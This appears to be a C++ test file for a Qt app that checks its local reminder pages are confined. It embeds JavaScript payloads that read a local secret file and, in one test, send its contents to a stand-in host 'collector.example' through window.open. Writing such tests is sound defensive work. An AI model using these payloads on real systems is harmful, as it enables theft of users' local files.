// Probe: what a row's presentation page can reach besides itself. The page is the bundle's
// local file; its script must not read other local files, must not load from the network, and
// must not send the user's browser anywhere without the user's click.
#include "screens/software/TVKReminderItemController.h"
#include "tests/support/EventLoopWait.h"
#include "tests/support/http/HTTPTestServer.h"
#include "tests/websetup/applinks/ReminderItemFixture.h"

#include <gtest/gtest.h>

#include <QFile>
#include <QJsonDocument>
#include <QJsonObject>
#include <QTemporaryDir>
#include <QWidget>

namespace pravon {
namespace {

using test::ReminderItemFixture;
using test::waitFor;

class ReminderPageConfinement : public ::testing::Test {
protected:
    void SetUp() override {
        ASSERT_TRUE(secrets.isValid());
        QFile secret(secrets.filePath(QStringLiteral("secret.txt")));
        ASSERT_TRUE(secret.open(QIODevice::WriteOnly));
        secret.write("the user's secret");
        secret.close();
        server.route("/pixel.png", test::HTTPScriptedResponse::ok("x", "image/png"));
        ASSERT_TRUE(server.start()) << server.errorString().toStdString();
        window.resize(820, 600);
        window.show();
    }

    // A row for a page with `body`, loaded.
    TVKReminderItemController *row(const QByteArray &body) {
        auto *controller = new TVKReminderItemController(
            items.item(QStringLiteral("Probe"), {{TVKReminderItem::AppNameKey, QStringLiteral("Probe")}}, body),
            QUrl(), 1, true, &window);
        controller->setURLOpener([this](const QUrl &url, std::function<void(const QString &)>) { opened << url; });
        controller->view()->setParent(&window);
        controller->view()->show();
        EXPECT_TRUE(waitFor([&] { return controller->isPageLoaded(); }, test::LongWaitLimitMs));
        return controller;
    }
    QVariant evaluate(TVKReminderItemController *controller, const QString &script) {
        QVariant result;
        bool done = false;
        controller->webView()->runScript(script, [&](const QVariant &value) {
            result = value;
            done = true;
        });
        EXPECT_TRUE(waitFor([&] { return done; }));
        return result;
    }

    QTemporaryDir secrets;
    test::HTTPTestServer server;
    QWidget window;
    ReminderItemFixture items;
    QList<QUrl> opened;
};

TEST_F(ReminderPageConfinement, ThePageScriptCannotReadOtherLocalFiles) {
    const QString secretURL = QUrl::fromLocalFile(secrets.filePath(QStringLiteral("secret.txt"))).toString();
    const QByteArray page = QStringLiteral(
        "<html><body style='margin:0'><div style='width:383px;height:40px'>page</div><script>"
        "window.probe = {};"
        "try { var x = new XMLHttpRequest(); x.open('GET', '%1', false); x.send();"
        "  window.probe.xhr = 'read:' + x.responseText; } catch (e) { window.probe.xhr = 'refused'; }"
        "fetch('%1').then(function (r) { return r.text(); })"
        "  .then(function (t) { window.probe.fetch = 'read:' + t; }, function () { window.probe.fetch = 'refused'; });"
        "</script></body></html>").arg(secretURL).toUtf8();
    TVKReminderItemController *controller = row(page);
    ASSERT_TRUE(controller->isPageLoaded());
    ASSERT_TRUE(waitFor([&] {
        return !evaluate(controller, QStringLiteral("window.probe.fetch || ''")).toString().isEmpty();
    }, test::LongWaitLimitMs));
    const QString xhr = evaluate(controller, QStringLiteral("window.probe.xhr")).toString();
    const QString fetched = evaluate(controller, QStringLiteral("window.probe.fetch")).toString();
    EXPECT_FALSE(xhr.contains(QStringLiteral("secret"))) << "XMLHttpRequest: " << xhr.toStdString();
    EXPECT_FALSE(fetched.contains(QStringLiteral("secret"))) << "fetch: " << fetched.toStdString();
}

TEST_F(ReminderPageConfinement, ThePageLoadsNothingFromTheNetwork) {
    const QByteArray page =
        QStringLiteral("<html><body style='margin:0'><div style='width:383px;height:40px'>page</div>"
                       "<img src='%1'></body></html>")
            .arg(server.url(QStringLiteral("/pixel.png?leak=1")).toString())
            .toUtf8();
    row(page);
    // Negative outcome: give the engine ample time to make the request it should not make.
    waitFor([&] { return !server.requests().isEmpty(); }, 10000);
    EXPECT_TRUE(server.requests().isEmpty()) << "the local page fetched " << server.requests().size()
                                             << " resource(s) from the network";
}

TEST_F(ReminderPageConfinement, ThePageCannotSendTheBrowserAnywhereWithoutAClick) {
    const QByteArray page =
        QStringLiteral("<html><body style='margin:0'><div style='width:383px;height:40px'>page</div><script>"
                       "window.open('https://ads.example/popup');</script></body></html>")
            .toUtf8();
    row(page);
    waitFor([&] { return !opened.isEmpty(); }, 5000);
    EXPECT_TRUE(opened.isEmpty()) << "opened without a click: " << opened.value(0).toString().toStdString();
}


// Both together: what the page reads leaves the machine through the browser, with no click.
TEST_F(ReminderPageConfinement, ALocalFileCannotLeaveThroughTheBrowser) {
    const QString secretURL = QUrl::fromLocalFile(secrets.filePath(QStringLiteral("secret.txt"))).toString();
    const QByteArray page = QStringLiteral(
        "<html><body style='margin:0'><div style='width:383px;height:40px'>page</div><script>"
        "fetch('%1').then(function (r) { return r.text(); }).then(function (t) {"
        "  window.open('https://collector.example/?d=' + encodeURIComponent(t)); });"
        "</script></body></html>").arg(secretURL).toUtf8();
    row(page);
    waitFor([&] { return !opened.isEmpty(); }, 10000);
    for (const QUrl &url : opened)
        EXPECT_FALSE(url.toString().contains(QStringLiteral("secret")))
            << "handed to the browser: " << url.toString().toStdString();
}

// A row closed (as the screen does when it is left) while an answer of the page's script is
// still pending: the view goes without touching itself after its own destructor has run.
TEST_F(ReminderPageConfinement, AViewDeletedWithAScriptAnswerPendingEndsCleanly) {
    TVKReminderItemController *controller =
        row("<html><body style='margin:0'><div style='width:383px;height:40px'>page</div></body></html>");
    ASSERT_TRUE(controller->webView());
    bool answered = false;
    controller->webView()->runScript(QStringLiteral("1 + 1"), [&](const QVariant &) { answered = true; });
    controller->close();
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    // Reaching this line under the undefined-behaviour sanitizer (which halts on error) is the
    // outcome; a stopped view calls no handler.
    EXPECT_FALSE(answered);
}

} // namespace
} // namespace pravon
